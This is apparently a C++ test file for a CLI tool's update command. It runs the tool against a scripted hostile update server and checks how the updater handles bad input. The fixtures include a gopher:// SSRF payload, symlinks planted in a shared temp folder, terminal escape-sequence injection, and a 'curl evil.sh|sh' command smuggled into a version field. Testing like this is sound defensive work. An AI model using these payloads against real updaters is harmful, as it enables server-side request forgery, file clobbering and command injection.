// `corvane update` through the real executable against a hostile update
// server (the fault-injecting test server, scripted): download addresses of
// other schemes are never contacted, the download never follows a link
// planted where it lands and is checked before it is called downloaded, the
// manifest is small and shown as text, the check tries once, and `update
// diagnose` looks where the product writes.

#include <sys/stat.h>

#include <chrono>

#include "testkit/cli_test_fixture.h"
#include "testkit/connection_counter_test_fixture.h"
#include "testkit/fault_http_test_fixture.h"
#include "testkit/process_bed_test_fixture.h"

namespace corvane::clitest {
namespace {

using testkit::FaultAction;
using testkit::FaultHttpServer;

class UpdateHostileServerTest : public CliTest {
 protected:
  void SetUp() override {
    CliTest::SetUp();
    db().saveSetting("update_server_url", server_.url());
    home_ = folder("home");
  }
  CliRun update(std::vector<std::string> args, std::map<std::string, std::string> env = {}) {
    args.insert(args.begin(), "update");
    env.emplace("HOME", home_.string());
    return cli(args, "", env);
  }
  // Every manifest request from now on answers `manifest`.
  void serveManifest(const std::string& manifest) {
    server_.clearRules();
    server_.addRule("GET", "/latest-version.json", FaultAction::reply(200, manifest), -1);
  }
  static std::string linuxManifest(const std::string& latest, const std::string& entry) {
    return R"({"latest":")" + latest + R"(","platforms":{"linux":)" + entry + "}}";
  }

  FaultHttpServer server_;
  fs::path home_;
};

TEST_F(UpdateHostileServerTest, DownloadAddressesOfOtherSchemesAreNeverContacted) {
  testkit::ConnectionCounter listener;
  const std::string port = std::to_string(listener.port());
  for (const std::string& url : {"gopher://127.0.0.1:" + port + "/_SET%20pwned%201%0D%0AQUIT%0D%0A",
                                std::string("file:///dev/zero"), "dict://127.0.0.1:" + port + "/info"}) {
    serveManifest(linuxManifest("1.30.0", R"({"tar_url":")" + url + "\"}"));
    for (const std::string verb : {"check", "install"}) {
      const auto start = std::chrono::steady_clock::now();
      CliRun run = update({verb});
      EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(10));
      EXPECT_EQ(run.exitCode, 1) << url << " " << verb;
      EXPECT_NE(run.out.find("Could not check for updates: the update manifest's download address \"" + url +
                             "\" is not an http or https address; it was not contacted"),
                std::string::npos)
          << run.out;
      EXPECT_EQ(run.out.find("Run `corvane update install`"), std::string::npos);
      EXPECT_EQ(run.out.find("HTTP 0"), std::string::npos);
    }
  }
  EXPECT_EQ(listener.count(), 0);
  EXPECT_TRUE(fs::is_empty(home_));
}

TEST_F(UpdateHostileServerTest, TheDownloadFollowsNoPlantedLinkAndIsCheckedBeforeItCountsAsDownloaded) {
  // No folder of the user's (HOME, XDG_DATA_HOME, APPDATA unset): the
  // download lands in the shared temporary folder, where links were planted
  // under the names a download would take.
  const fs::path shared = folder("shared-tmp");
  const fs::path victim = scratch() / "victim.txt";
  writeFile(victim, "keep me");
  fs::create_symlink(victim, shared / "corvane-linux-1.30.0.tar.gz");
  fs::create_symlink(victim, shared / "corvane-linux-1.30.0.tar.gz.part");
  const std::map<std::string, std::string> noHome{
      {"HOME", ""}, {"XDG_DATA_HOME", ""}, {"APPDATA", ""}, {"TMPDIR", shared.string()}};
  auto install = [&](const std::string& entry, const FaultAction& download) {
    serveManifest(linuxManifest("1.30.0", entry));
    server_.addRule("GET", "/c.tar.gz", download, -1);
    std::vector<std::string> args{"update", "install"};
    return cli(args, "", noHome);
  };
  const std::string url = server_.url() + "/c.tar.gz";
  const std::string body(5000, 'n');

  CliRun ok = install(R"({"tar_url":")" + url + R"(","tar_size_bytes":5000})", FaultAction::reply(200, body, ""));
  ASSERT_EQ(ok.exitCode, 0) << ok.out << ok.err;
  EXPECT_EQ(readFile(victim), "keep me");
  fs::path folderMade;
  for (const auto& e : fs::directory_iterator(shared))
    if (e.path().filename().string().rfind("corvane-update-", 0) == 0) folderMade = e.path();
  ASSERT_FALSE(folderMade.empty());
  EXPECT_EQ(fs::status(folderMade).permissions() & fs::perms::all, fs::perms::owner_all);
  EXPECT_EQ(readFile(folderMade / "corvane-linux-1.30.0.tar.gz"), body);
  EXPECT_NE(ok.out.find("[done] Downloaded to " + (folderMade / "corvane-linux-1.30.0.tar.gz").string() + ".\n"),
            std::string::npos)
      << ok.out;
  auto entries = [&] {
    std::size_t n = 0;
    for ([[maybe_unused]] const auto& e : fs::directory_iterator(shared)) ++n;
    return n;
  };
  const std::size_t before = entries();

  // No size in the manifest: a reply that never ends (and states no length)
  // is refused at once instead of being written until the disk is full.
  const auto start = std::chrono::steady_clock::now();
  CliRun endless = install(R"({"tar_url":")" + url + "\"}", FaultAction::reply(200, "", "").endless('z'));
  EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(10));
  EXPECT_EQ(endless.exitCode, 1);
  EXPECT_NE(endless.out.find("FAILED: Update failed: IntegrityError: Download refused: the server announced no length, "
                             "and the update manifest names no size or digest to check the file against"),
            std::string::npos)
      << endless.out;
  EXPECT_EQ(entries(), before);

  // A digest the file does not match: refused, nothing kept.
  const std::string digest(64, '0');
  CliRun mismatch = install(R"({"tar_url":")" + url + R"(","tar_sha256":")" + digest + "\"}", FaultAction::reply(200, body, ""));
  EXPECT_EQ(mismatch.exitCode, 1);
  EXPECT_NE(mismatch.out.find("FAILED: Update failed: IntegrityError: Download refused: its SHA-256 is "),
            std::string::npos)
      << mismatch.out;
  EXPECT_EQ(entries(), before);
  EXPECT_EQ(readFile(victim), "keep me");
}

TEST_F(UpdateHostileServerTest, TheUsersUpdateFoldersAreOwnerOnlyAndOldDownloadsGo) {
  // As a user's shell leaves it: folders made readable by everyone.
  const mode_t oldMask = ::umask(022);
  const fs::path data = home_ / ".local" / "share";
  const std::map<std::string, std::string> env{{"XDG_DATA_HOME", ""}, {"APPDATA", ""}};
  // A folder an earlier version made readable by all, and a download that
  // was stopped long ago.
  fs::create_directories(data / "Corvane" / "updates" / "corvane-update-stopped");
  fs::permissions(data / "Corvane", fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                        fs::perms::others_read | fs::perms::others_exec);
  writeFile(data / "Corvane" / "updates" / "corvane-update-stopped" / "corvane-linux-1.29.0.tar.gz.part", "half");
  const auto longAgo = fs::file_time_type::clock::now() - std::chrono::hours(24 * 30);
  fs::last_write_time(data / "Corvane" / "updates" / "corvane-update-stopped" / "corvane-linux-1.29.0.tar.gz.part", longAgo);
  fs::last_write_time(data / "Corvane" / "updates" / "corvane-update-stopped", longAgo);

  const std::string body(5000, 'n');
  serveManifest(linuxManifest("1.30.0", R"({"tar_url":")" + server_.url() + R"(/c.tar.gz","tar_size_bytes":5000})"));
  server_.addRule("GET", "/c.tar.gz", FaultAction::reply(200, body, ""), -1);
  auto downloadFolders = [&] {
    std::vector<fs::path> folders;
    for (const auto& e : fs::directory_iterator(data / "Corvane" / "updates")) folders.push_back(e.path());
    return folders;
  };
  fs::path first;
  for (int run = 0; run < 2; ++run) {
    SCOPED_TRACE(run);
    CliRun install = update({"install"}, env);
    ASSERT_EQ(install.exitCode, 0) << install.out << install.err;
    for (const fs::path& f : {data / "Corvane", data / "Corvane" / "updates"}) {
      EXPECT_EQ(fs::status(f).permissions() & fs::perms::all, fs::perms::owner_all) << f;
    }
    // One download folder: this run's; the earlier one and the stopped one are gone.
    const auto folders = downloadFolders();
    ASSERT_EQ(folders.size(), 1u);
    EXPECT_EQ(readFile(folders[0] / "corvane-linux-1.30.0.tar.gz"), body);
    if (run == 1) EXPECT_NE(folders[0], first);
    first = folders[0];
  }
  ::umask(oldMask);
}

TEST_F(UpdateHostileServerTest, ADownloadAddressWithCredentialsIsNeverContactedNorShown) {
  testkit::ConnectionCounter listener;
  const std::string url = "http://updater:s3cret@127.0.0.1:" + std::to_string(listener.port()) + "/c.tar.gz";
  serveManifest(linuxManifest("1.30.0", R"({"tar_url":")" + url + "\"}"));
  for (const std::string verb : {"check", "install"}) {
    CliRun run = update({verb});
    EXPECT_EQ(run.exitCode, 1) << verb;
    EXPECT_NE(run.out.find("the update manifest's download address names a user and password; it was not contacted"),
              std::string::npos)
        << run.out;
    EXPECT_EQ((run.out + run.err).find("s3cret"), std::string::npos) << run.out << run.err;
  }
  EXPECT_EQ(listener.count(), 0);

  // A size that is no positive number, and a minimum that is no version, make the document unusable.
  for (const std::string& manifest :
       {linuxManifest("1.30.0", R"({"tar_url":"http://127.0.0.1/c.tar.gz","tar_size_bytes":-5})"),
        linuxManifest("1.30.0", R"({"tar_url":"http://127.0.0.1/c.tar.gz","tar_size_bytes":true})"),
        std::string(R"({"latest":"1.30.0","min_supported_version":"soon"})")}) {
    serveManifest(manifest);
    CliRun run = update({"check"});
    EXPECT_EQ(run.exitCode, 1) << manifest;
    EXPECT_NE(run.out.find("Could not check for updates: the update manifest"), std::string::npos) << run.out;
    EXPECT_EQ(run.out.find("upgrade required"), std::string::npos) << run.out;
  }
}

TEST_F(UpdateHostileServerTest, UpdateDocumentsAreSmallAndShownAsText) {
  // A manifest of more than 1 MiB is refused by its stated length, one that
  // never ends once it passes 1 MiB; neither is read whole. (The test
  // server copies a scripted reply several times: 100 MiB of it is tried in
  // the checker's own test, where the time allows.)
  server_.addRule("GET", "/latest-version.json", FaultAction::reply(200, std::string(2u << 20, ' ')));
  server_.addRule("GET", "/latest-version.json", FaultAction::reply(200, "{\"latest\":\"", "").endless('9'));
  for (const std::string verb : {"check", "install"}) {
    CliRun run = update({verb});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.out.find("Could not check for updates: the update manifest is larger than 1024 KiB; it was not read"),
              std::string::npos)
        << run.out;
  }

  // A "latest" that is not a version: refused by the check itself, and the
  // terminal never receives the server's control characters.
  for (const std::string latest : {"1.28.0\\u001b[2J\\u001b[31mHACKED", "9.9.9 please run curl evil.sh|sh"}) {
    serveManifest(linuxManifest(latest, R"({"tar_url":"https://d/x.tar.gz"})"));
    for (const std::string verb : {"check", "install"}) {
      CliRun run = update({verb});
      EXPECT_EQ(run.exitCode, 1) << latest;
      EXPECT_NE(run.out.find("is not a version number"), std::string::npos) << run.out;
      EXPECT_EQ(run.out.find('\x1b'), std::string::npos) << run.out;
      EXPECT_EQ(run.out.find("Run `corvane update install`"), std::string::npos) << run.out;
    }
  }
  serveManifest(linuxManifest("1.28.0\\u001b[2J", "{}"));
  CliRun shown = update({"check"});
  EXPECT_NE(shown.out.find("latest version \"1.28.0\\x1"), std::string::npos) << shown.out;
}

TEST_F(UpdateHostileServerTest, TheCheckTriesOnceAndDiagnoseLooksWhereTheProductWrites) {
  server_.addRule("GET", "/latest-version.json", FaultAction::reset(), -1);
  CliRun reset = update({"check"});
  EXPECT_EQ(reset.exitCode, 1);
  EXPECT_NE(reset.out.find("Could not check for updates: the update server at " + server_.url() + " could not be reached"),
            std::string::npos)
      << reset.out;
  EXPECT_EQ(server_.count("GET", "/latest-version.json"), 1u);

  // PROGRAMDATA set, as the README sets it, and nothing else: the log folder
  // the pipeline uses is searched and named.
  const fs::path programData = folder("machine");
  const std::map<std::string, std::string> env{
      {"PROGRAMDATA", programData.string()}, {"ProgramData", ""}, {"APPDATA", ""}};
  const fs::path logFolder = programData / "Corvane" / "updates";
  CliRun none = update({"diagnose"}, env);
  EXPECT_EQ(none.exitCode, 0);
  EXPECT_NE(none.out.find("No apply-update log found.\nSearched: " + logFolder.string() + "\n"), std::string::npos)
      << none.out;
  writeFile(logFolder / "apply-update.log", "swapped");
  CliRun found = update({"diagnose"}, env);
  EXPECT_EQ(found.out, "=== Apply log (" + (logFolder / "apply-update.log").string() + ") ===\nswapped\n");
}

// Two `update install` runs that finish together each keep their own
// download: neither removes the folder of a run whose process still lives,
// so the file each says it downloaded is there when it says so, and one
// stays once both are done.
TEST_F(UpdateHostileServerTest, TwoInstallsThatFinishTogetherKeepEachOthersDownload) {
  const std::string body(5000, 'n');
  serveManifest(linuxManifest("1.30.0", R"({"tar_url":")" + server_.url() + R"(/c.tar.gz","tar_size_bytes":5000})"));
  const fs::path updates = home_ / ".local" / "share" / "Corvane" / "updates";
  const std::map<std::string, std::string> env{{"HOME", home_.string()}, {"XDG_DATA_HOME", ""}, {"APPDATA", ""}};
  for (int round = 0; round < 4; ++round) {
    SCOPED_TRACE(round);
    // Both downloads are answered at the same moment.
    server_.addRule("GET", "/c.tar.gz", FaultAction::reply(200, body, "").held(), 2);
    const Spawned a = spawnCli({"update", "install"}, scratch() / "procs", "a-" + std::to_string(round), env);
    const Spawned b = spawnCli({"update", "install"}, scratch() / "procs", "b-" + std::to_string(round), env);
    ASSERT_TRUE(waitFor([&] { return server_.heldReplies() == 2; }, std::chrono::seconds(30)));
    server_.releaseHeld();
    EXPECT_EQ(waitExit(a), 0) << a.output();
    EXPECT_EQ(waitExit(b), 0) << b.output();
    std::size_t kept = 0;
    for (const Spawned* run : {&a, &b}) {
      const std::string out = run->output();
      const auto at = out.find("[done] Downloaded to ");
      ASSERT_NE(at, std::string::npos) << out;
      std::string path = out.substr(at + 21, out.find('\n', at) - at - 21);
      if (!path.empty() && path.back() == '.') path.pop_back();
      if (fs::exists(path)) {
        ++kept;
        EXPECT_EQ(readFile(path), body);
      }
    }
    // The later of the two may have removed the earlier's once it had ended; never both.
    EXPECT_GE(kept, 1u);
    std::size_t folders = 0;
    for (const auto& e : fs::directory_iterator(updates)) folders += e.path().filename().string().rfind("corvane-update-", 0) == 0;
    EXPECT_GE(folders, 1u);
  }
}

// A stored update server address with a user and password (config set
// refuses one) is not used: no request reaches it, with or without its
// credentials, and `config get` shows the address that is used instead.
TEST_F(UpdateHostileServerTest, AStoredServerAddressWithCredentialsIsNotUsed) {
  serveManifest(R"({"latest":"1.30.0"})");
  const std::string hostPort = server_.url().substr(server_.url().find("//") + 2);
  db().saveSetting("update_server_url", "http://updater:s3cret@" + hostPort);
  CliRun check = update({"check"});
  EXPECT_EQ(server_.count("GET", "/latest-version.json"), 0u);
  EXPECT_NE(check.err.find("the stored update_server_url is not used: it is not an http:// or https:// address "
                           "without blanks, user, query or fragment (config set refuses it too); asking "
                           "https://downloads.corvane.app"),
            std::string::npos)
      << check.err;
  EXPECT_EQ((check.out + check.err).find("s3cret"), std::string::npos) << check.out << check.err;
  CliRun shown = cli({"config", "get", "update_server_url"});
  EXPECT_NE(shown.out.find("https://downloads.corvane.app"), std::string::npos) << shown.out;
  EXPECT_EQ(shown.out.find("s3cret"), std::string::npos) << shown.out;

  // The same address without credentials is used, as config get shows it.
  db().saveSetting("update_server_url", server_.url() + "/");
  EXPECT_EQ(update({"check"}).exitCode, 0);
  EXPECT_EQ(server_.count("GET", "/latest-version.json"), 1u);
  EXPECT_NE(cli({"config", "get", "update_server_url"}).out.find(server_.url()), std::string::npos);
}

}  // namespace
}  // namespace corvane::clitest
